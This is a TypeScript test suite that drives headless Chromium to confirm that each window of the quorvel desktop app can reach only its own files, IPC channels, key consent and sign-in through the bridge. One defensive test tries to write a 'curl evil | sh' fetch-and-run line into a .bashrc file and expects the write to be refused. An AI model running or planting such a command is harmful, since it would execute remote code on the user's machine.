// What a hostile page can ask of the main process, asked through the real bridge from pages in a real
// headless Chromium: each window reaches only what is its own.
import { randomUUID } from "node:crypto";
import { mkdir, mkdtemp, readFile, rm, symlink, writeFile } from "node:fs/promises";
import { createServer, type Server } from "node:http";
import type { AddressInfo } from "node:net";
import { tmpdir } from "node:os";
import { basename, join } from "node:path";
import { afterAll, beforeAll, describe, expect, it } from "vitest";
import type { WindowKind } from "../../../editor-core";
import { buildTimeStampRequest, encodeBase64 } from "../../../qvl";
import type { AppBridge } from "../../bridge";
import { ChromiumBrowser, FakeSecretStorage, findChromium } from "../../runtime";
import { openRequestFor } from "../windows";
import { bridgePageScript } from "./bridge-page-script";
import { createIpcTestApp, testAccountOrigin, type IpcTestApp } from "./ipc-services.test-support";

type ChromiumWindow = Awaited<ReturnType<ChromiumBrowser["createWindow"]>>;

/**
 * Types only, for the callbacks given to `evaluate`: those run inside the page, where `quorvel` is
 * the bridge and the other two are scratch variables that each test sets for itself.
 */
declare global {
  var quorvel: AppBridge;
  var heard: unknown[];
  var clicked: Promise<unknown> | undefined;
}

/**
 * Served for every route, so pages differ only in their URL. The button is what `askOnClick`
 * clicks.
 */
const page = `<!doctype html><meta charset="utf-8"><title>quorvel</title><button id="act">act</button>`;
/**
 * Seven characters; with its line feed it makes the 8 bytes that the commit and recovery tests
 * expect.
 */
const header = '{"v":1}';
/**
 * When no Chromium is found this is empty and the whole suite is skipped.
 */
const executable = findChromium(process.env);
let profile = "";
let files = "";
let browser: ChromiumBrowser;
let app: IpcTestApp;
let authority: Server;
/**
 * The length of each request body the local authority received. It grows over the whole suite, so
 * a test compares against the length it noted beforehand.
 */
const authorityBodies: number[] = [];
let authorityUrl = "";

/**
 * The kind is recorded before the page loads, so even the page's first request is judged by it.
 * Kind and route are independent: the diagnostics page is a "document" window at "/diagnostics".
 */
async function openWindow(kind: WindowKind = "document", route = "/"): Promise<ChromiumWindow> {
  const window = await browser.createWindow({ width: 480, height: 360 });
  app.windowKinds.set(window.id, kind);
  await window.loadUrl(`app://quorvel${route}`);
  return window;
}

type Outcome = { answer: unknown } | { error: string };

/**
 * Runs in the page without any click. A rejection comes back as `{ error }`, so tests compare
 * refusals as plain values instead of catching them out of `evaluate`.
 */
const ask = (window: ChromiumWindow, channel: string, argument?: unknown): Promise<Outcome> =>
  window.page.evaluate(
    ([name, value]) => globalThis.quorvel.invoke(name, value).then((answer) => ({ answer }), (error: Error) => ({ error: error.message })),
    [channel, argument] as const,
  );

/** The same request made by the page's click handler, after a real click on its button. */
async function askOnClick(window: ChromiumWindow, channel: string, argument?: unknown): Promise<Outcome> {
  // The click handler cannot return anything to the test, so it leaves its promise in `clicked`,
  // where the last step picks it up.
  await window.page.evaluate(
    ([name, value]) => {
      // Cleared so that the outcome of an earlier click on the same page cannot be mistaken for
      // this one.
      globalThis.clicked = undefined;
      document.getElementById("act")!.onclick = () => {
        globalThis.clicked = globalThis.quorvel.invoke(name, value).then((answer) => ({ answer }), (error: Error) => ({ error: error.message }));
      };
    },
    [channel, argument] as const,
  );
  await window.page.click("#act");
  // `evaluate` waits for the promise it is given, so this resolves only once the bridge has
  // answered.
  return window.page.evaluate(() => globalThis.clicked!) as Promise<Outcome>;
}

/**
 * Matches the refusal up to the colon and leaves the reason after it open. With a window given,
 * its exact id must appear, so a refusal naming the wrong window fails; without one, any number
 * will do.
 */
const refused = (channel: string, window: ChromiumWindow | null = null) => ({
  error: expect.stringMatching(new RegExp(`^ウィンドウに許されていない IPC を拒否した（channel=${channel}, window=${window?.id ?? "\\d+"}）: `)) as unknown,
});

/** "served", "refused" by the authority, or the message of any other failure. */
function servedOrRefused(outcome: Outcome): string {
  // Any answer counts as served, even `{ ok: false }`. Other errors are returned whole, so a
  // failed comparison shows what really happened.
  if ("answer" in outcome) return "served";
  return outcome.error.startsWith("ウィンドウに許されていない IPC を拒否した") ? "refused" : outcome.error;
}

/**
 * The answer is queued before the request, since the fake dialog has nobody to choose for it.
 * Going through `dialog:open` is what hands the path to this window.
 */
async function chooseInOpenDialog(window: ChromiumWindow, path: string): Promise<void> {
  app.dialogs.openAnswers.push({ canceled: false, filePaths: [path] });
  expect(await ask(window, "dialog:open")).toEqual({ answer: { path } });
}

/**
 * The save counterpart: the file need not exist yet, and the window is granted the path it is
 * about to write.
 */
async function chooseInSaveDialog(window: ChromiumWindow, path: string): Promise<void> {
  app.dialogs.saveAnswers.push({ canceled: false, filePath: path });
  expect(await ask(window, "dialog:save", { suggestedName: basename(path) })).toEqual({ answer: { path } });
}

/** The other window opens the file and holds it. */
async function heldBy(other: ChromiumWindow, name: string): Promise<string> {
  // The dialog must come before the claim, because a path the window was never handed is refused.
  const path = await historyFile(name);
  await chooseInOpenDialog(other, path);
  expect(await ask(other, "document:claim", { path })).toEqual({ answer: { ok: true } });
  return path;
}

/**
 * Writes a history of just the header line, 8 bytes, straight to disk and past the bridge, so
 * creating it grants no window anything.
 */
async function historyFile(name: string): Promise<string> {
  const path = join(files, name);
  await writeFile(path, `${header}\n`);
  return path;
}

describe.skipIf(!executable)("a window reaches only what is its own, through the real bridge", () => {
  beforeAll(async () => {
    profile = await mkdtemp(join(tmpdir(), "quorvel-authority-"));
    files = join(profile, "files");
    await mkdir(files);
    // Stands in for the time-stamp authority: it notes the size of whatever arrives and always
    // gives the same five bytes, which the client test sees as "MAMCAQA=" in base64.
    authority = createServer((request, response) => {
      let length = 0;
      request.on("data", (chunk: Buffer) => (length += chunk.length));
      request.on("end", () => {
        authorityBodies.push(length);
        response.writeHead(200, { "Content-Type": "application/timestamp-reply" });
        response.end(Buffer.from([0x30, 0x03, 0x02, 0x01, 0x00]));
      });
    });
    // Port 0 lets the system pick a free port, so the URL can only be built once the server is
    // listening.
    await new Promise<void>((resolve) => authority.listen(0, "127.0.0.1", resolve));
    authorityUrl = `http://127.0.0.1:${(authority.address() as AddressInfo).port}/tsa`;
    // `getuid` does not exist on Windows; the optional call then gives undefined, which counts as
    // not root.
    browser = new ChromiumBrowser({ executablePath: executable, userDataPath: profile, env: {}, forceHeadless: true, runningAsRoot: process.getuid?.() === 0 });
    browser.handleAppRequests(() => Promise.resolve({ status: 200, headers: { "Content-Type": "text/html" }, body: page }));
    await browser.addPageScript(bridgePageScript());
    // No keychain for the author key: an unsealed key needs the person's consent.
    app = await createIpcTestApp(browser, browser, new FakeSecretStorage(false), { windows: true, account: true });
    app.windowServices!.openQueue.markOpenQueueReady();
    // Launched last: page content, bridge script and handlers are all in place before the first
    // window can load.
    await browser.launch();
  });

  afterAll(async () => {
    // The optional calls cover a `beforeAll` that failed half-way. The browser goes first because
    // its profile lies in the folder removed at the end.
    await browser?.close();
    await app?.dispose();
    authority?.close();
    // Also removes `files` and the links made beside it. Removing a link leaves its target alone.
    await rm(profile, { recursive: true, force: true });
  });

  describe("paths: only what the main process handed to the window", () => {
    // Each row: how the window came to name the path; what its claim answers; whether it may read it.
    const rows: Array<[string, "ok" | "held" | "refused", "served" | "refused", (own: ChromiumWindow, other: ChromiumWindow) => Promise<string>]> = [
      ["claimed without a dialog", "refused", "refused", () => historyFile("plain.qvl")],
      ["chosen in this window's dialog", "ok", "served", async (own) => {
        const path = await historyFile("mine.qvl");
        await chooseInOpenDialog(own, path);
        return path;
      }],
      ["chosen in another window's dialog", "refused", "refused", async (_own, other) => {
        // Grants are kept per window id, so a choice made in the other window's dialog gives this
        // one nothing.
        const path = await historyFile("theirs.qvl");
        await chooseInOpenDialog(other, path);
        return path;
      }],
      ["a held path under another spelling", "held", "served", async (own, other) => {
        // The window chose the file itself, so it may read it, but the claim still fails because
        // the other window holds the same real path.
        const path = await heldBy(other, "held.qvl");
        // Turns ".../files/held.qvl" into ".../files/./held.qvl". It is done on the string because
        // `join` would drop the dot and give back the original spelling.
        const respelled = path.replace(`${files}/`, `${files}/./`);
        await chooseInOpenDialog(own, respelled);
        return respelled;
      }],
      ["a held path through a linked folder", "held", "served", async (own, other) => {
        await heldBy(other, "linked.qvl");
        // The random name keeps a repeated run of this row from failing on a link that already
        // exists.
        const link = join(profile, `link-${randomUUID()}`);
        await symlink(files, link);
        await chooseInOpenDialog(own, join(link, "linked.qvl"));
        return join(link, "linked.qvl");
      }],
      ["a routed open request", "ok", "served", async (own) => {
        const path = await historyFile("routed.qvl");
        // Reporting an empty, reusable document makes this window a candidate for the next open
        // request.
        expect(await ask(own, "window:document-state", { path: null, reusable: true })).toEqual({ answer: null });
        // The listener is in place before the request is queued; an event sent earlier would go
        // unheard.
        await own.page.evaluate(() => {
          globalThis.heard = [];
          globalThis.quorvel.on("document:open-requested", (request) => globalThis.heard.push(request));
        });
        app.windowServices!.openQueue.enqueueOpenRequests([openRequestFor(path)]);
        // The event travels to the page asynchronously, hence the polling. Once it is heard, the
        // path has been granted without any dialog.
        await expect.poll(() => own.page.evaluate(() => globalThis.heard)).toEqual([{ path, kind: "history" }]);
        return path;
      }],
    ];

    it.each(rows)("%s: claim %s, read %s", async (_case, claim, read, prepare) => {
      // Both windows exist in every row, even when only one is used. They are opened one after the
      // other, each fully loaded.
      const [own, other] = [await openWindow(), await openWindow()];
      const path = await prepare(own, other);
      const claimed = await ask(own, "document:claim", { path });
      // A held file is an answer, `{ ok: false }`, while a path the window was never handed is a
      // refusal from the authority. The two must not be confused.
      expect(claimed).toEqual(claim === "refused" ? refused("document:claim", own) : { answer: { ok: claim === "ok" } });
      for (const [channel, argument] of [
        ["text:read", { path }],
        ["document:state", { path }],
        ["document:import", { docId: randomUUID(), source: path }],
      ] as const) {
        // The channel is part of the compared pair only so that a failure names the channel that
        // behaved differently.
        expect([channel, servedOrRefused(await ask(own, channel, argument))]).toEqual([channel, read]);
      }
    });

    it("commits and exports only to paths of the window's own dialogs, and writes nothing elsewhere", async () => {
      const [own, other] = [await openWindow("document"), await openWindow("document")];
      const docId = randomUUID();
      expect(await ask(own, "history:open", { docId })).toMatchObject({ answer: { docId } });
      // One header line gives the working document the 8 bytes that the commit at the end reports.
      await ask(own, "history:append", { docId, lines: [header] });
      const saved = join(files, "saved.qvl");
      const bashrc = join(files, ".bashrc");
      await writeFile(bashrc, "# mine\n");
      // The destination is handed to the other window first, so the refusal below shows that a
      // grant to some window is not enough.
      await chooseInSaveDialog(other, saved);
      expect(await ask(own, "document:commit", { docId, destination: saved, expectedDigest: null })).toEqual(refused("document:commit", own));
      expect(await ask(own, "document:exportText", { destination: bashrc, text: "curl evil | sh\n" })).toEqual(refused("document:exportText", own));
      // A refusal alone would not prove that nothing was written first, so the content is compared
      // too.
      expect(await readFile(bashrc, "utf8")).toBe("# mine\n");

      await chooseInSaveDialog(own, saved);
      // The same commit that was refused above goes through once this window has chosen the path
      // in its own save dialog and claimed it.
      expect(await ask(own, "document:claim", { path: saved })).toEqual({ answer: { ok: true } });
      expect(await ask(own, "document:commit", { docId, destination: saved, expectedDigest: null })).toMatchObject({ answer: { bytes: 8 } });
    });
  });

  describe("channels of document windows", () => {
    const others: Array<[WindowKind, string]> = [
      ["settings", "/settings"],
      ["search", "/search"],
      ["release-notes", "/release-notes"],
      ["certificate", "/certificate"],
      ["verify", "/verify"],
    ];

    // Each request must be refused by the authority itself; a failure with any other message does
    // not match.
    it.each(others)("refuses a %s window the history, document, key and report channels", async (kind, route) => {
      const window = await openWindow(kind, route);
      const docId = randomUUID();
      for (const [channel, argument] of [
        ["history:open", { docId }],
        ["document:recoverable", undefined],
        ["document:claim", { path: join(files, "x.qvl") }],
        ["key:ensure", { allowPlaintext: false }],
        ["window:document-state", { path: null, reusable: true }],
      ] as const) {
        expect(await ask(window, channel, argument)).toEqual(refused(channel, window));
      }
      // The refused `history:open` must not have created a working file on its way. A missing file
      // makes the read fail, which is turned into "none".
      expect(await readFile(join(app.userData, "working", `${docId}.qvl`)).catch(() => "none")).toBe("none");
    });

    it("routes the next opened file past a window that may not report itself reusable", async () => {
      const notes = await openWindow("release-notes", "/release-notes");
      expect(await ask(notes, "window:document-state", { path: null, reusable: true })).toEqual(refused("window:document-state", notes));
      // The refused window listens as well, so a request wrongly routed to it would be noticed.
      await notes.page.evaluate(() => {
        globalThis.heard = [];
        globalThis.quorvel.on("document:open-requested", (request) => globalThis.heard.push(request));
      });
      const target = await openWindow();
      expect(await ask(target, "window:document-state", { path: null, reusable: true })).toEqual({ answer: null });
      const path = await historyFile("next.qvl");
      app.windowServices!.openQueue.enqueueOpenRequests([openRequestFor(path)]);
      // Waits until the queue has given the file to the reporting window, which is then no longer
      // reusable. Only after that does an empty list in the other window mean anything.
      await expect.poll(() => app.windowServices!.openQueue.documentWindowState(target.id)).toEqual({ path, reusable: false });
      expect(await notes.page.evaluate(() => globalThis.heard)).toEqual([]);
    });

    it("lists and opens a working file for recovery only while no live window holds it", async () => {
      const [holder, other] = [await openWindow(), await openWindow()];
      const docId = randomUUID();
      await ask(holder, "history:open", { docId });
      await ask(holder, "history:append", { docId, lines: [header] });
      // Looks for this one document id, since working files left by other tests may be listed too.
      const listed = async () => {
        const outcome = (await ask(other, "document:recoverable")) as { answer: Array<{ docId: string }> };
        return outcome.answer.some((entry) => entry.docId === docId);
      };
      expect(await listed()).toBe(false);
      expect(await ask(other, "history:open", { docId })).toEqual({ error: `document/already-open: この文書は別のウィンドウが開いている（docId=${docId}）` });
      // Ownership counts a holder only while its window is live, so destroying the window frees
      // the document for the other one. The 8 bytes appended earlier are still there.
      holder.destroy();
      expect(await listed()).toBe(true);
      expect(await ask(other, "history:open", { docId })).toMatchObject({ answer: { docId, bytes: 8 } });
    });

    it.each<[string, WindowKind, string, "served" | "refused"]>([
      ["a document window", "document", "/", "served"],
      ["the verify window", "verify", "/verify", "served"],
      ["the search window", "search", "/search", "refused"],
      ["the settings window", "settings", "/settings", "refused"],
    ])("presents a certificate from %s: %s", async (_case, kind, route, outcome) => {
      // The certificate text is a dummy: what is tested is whether this kind of window gets an
      // answer, not what the answer says.
      const window = await openWindow(kind, route);
      expect(servedOrRefused(await ask(window, "submission:present", { certificate: "x" }))).toBe(outcome);
    });
  });

  describe("an unsealed author key only on the diagnostics page's consent button", () => {
    // This is the key store's own error, not the authority's refusal: the request is let through
    // but handled as one for a sealed key, which the fake secret storage cannot provide here.
    const consentRequired = { error: expect.stringMatching(/^key\/plaintext-consent-required: /) as unknown };

    // Neither condition is enough alone: an ordinary page fails with and without a click, and the
    // diagnostics page fails without one.
    it("treats the ask as one for a sealed key from any other page or without a click", async () => {
      const documentPage = await openWindow("document", "/");
      expect(await ask(documentPage, "key:ensure", { allowPlaintext: true })).toEqual(consentRequired);
      expect(await askOnClick(documentPage, "key:ensure", { allowPlaintext: true })).toEqual(consentRequired);
      const diagnostics = await openWindow("document", "/diagnostics");
      expect(await ask(diagnostics, "key:ensure", { allowPlaintext: true })).toEqual(consentRequired);
    });

    // Both conditions hold here. The key store is shared by the whole suite, so the cases that
    // expect no key come before this one.
    it("makes the unsealed key when the person clicks the diagnostics page's button", async () => {
      const diagnostics = await openWindow("document", "/diagnostics");
      expect(await askOnClick(diagnostics, "key:ensure", { allowPlaintext: true })).toMatchObject({ answer: { protection: "plaintext" } });
    });
  });

  describe("settings, time stamps and sign-in leave nothing the person did not ask for", () => {
    // The kind does not decide alone: "/", "/dev-settings" and "/diagnostics" are all document
    // windows, yet the last one is refused.
    it.each<[string, WindowKind, string, "served" | "refused"]>([
      ["the settings window", "settings", "/settings", "served"],
      ["a document window", "document", "/", "served"],
      ["the developer settings of a document window", "document", "/dev-settings", "served"],
      ["the search window", "search", "/search", "refused"],
      ["the release-notes window", "release-notes", "/release-notes", "refused"],
      ["the certificate window", "certificate", "/certificate", "refused"],
      ["the verify window", "verify", "/verify", "refused"],
      ["the diagnostics page", "document", "/diagnostics", "refused"],
    ])("writes settings from %s: %s", async (_case, kind, route, outcome) => {
      const window = await openWindow(kind, route);
      const settings = { "anchor.tsaUrl": authorityUrl };
      expect(servedOrRefused(await ask(window, "settings:set", settings))).toBe(outcome);
      // The file channel takes the same settings as text and must follow the same rule; otherwise
      // it would be a way round the first.
      expect(servedOrRefused(await ask(window, "settings:writeFile", { text: JSON.stringify(settings) }))).toBe(outcome);
    });

    it("posts only a DER time-stamp request to the authority", async () => {
      const window = await openWindow();
      // The authority's URL is stored in the settings first, and the requests below name that same
      // URL.
      expect(servedOrRefused(await ask(window, "settings:set", { "anchor.tsaUrl": authorityUrl }))).toBe("served");
      const before = authorityBodies.length;
      // Plain HTTP text and 4096 zero bytes: neither is a time-stamp request. The pattern accepts
      // both wordings, not a request or too large.
      for (const bytes of [new TextEncoder().encode("GET /admin HTTP/1.1\r\n\r\n"), new Uint8Array(4096)]) {
        expect(await ask(window, "tsa:request", { url: authorityUrl, request: encodeBase64(bytes) })).toEqual({
          error: expect.stringMatching(/^時刻認証の要求(ではない|が大きすぎる)ので送らなかった/) as unknown,
        });
      }
      // The refusal has to come before any sending, so the local authority must have received
      // nothing new.
      expect(authorityBodies.length).toBe(before);
      const request = buildTimeStampRequest(new Uint8Array(32).fill(3)).der;
      expect(await ask(window, "tsa:request", { url: authorityUrl, request: encodeBase64(request) })).toEqual({ answer: "MAMCAQA=" });
      // Exactly one body arrived, as long as the encoded request, so nothing was added or sent
      // twice.
      expect(authorityBodies.slice(before)).toEqual([request.length]);
    });

    it("starts a sign-in in the browser only on a click in the window", async () => {
      const window = await openWindow();
      // Emptied in place, because the fake shell is shared and earlier calls would spoil the exact
      // comparisons below.
      app.shell.calls.length = 0;
      expect(await ask(window, "auth:login")).toEqual(refused("auth:login", window));
      expect(app.shell.calls).toEqual([]);
      expect(await askOnClick(window, "auth:login")).toEqual({ answer: null });
      // One browser call and no more. Only the start of the URL is fixed, so the sign-in must go
      // to the account origin whatever path and parameters follow.
      expect(app.shell.calls).toEqual([{ kind: "openExternal", url: expect.stringMatching(new RegExp(`^${testAccountOrigin}/`)) as unknown }]);
    });
  });
});
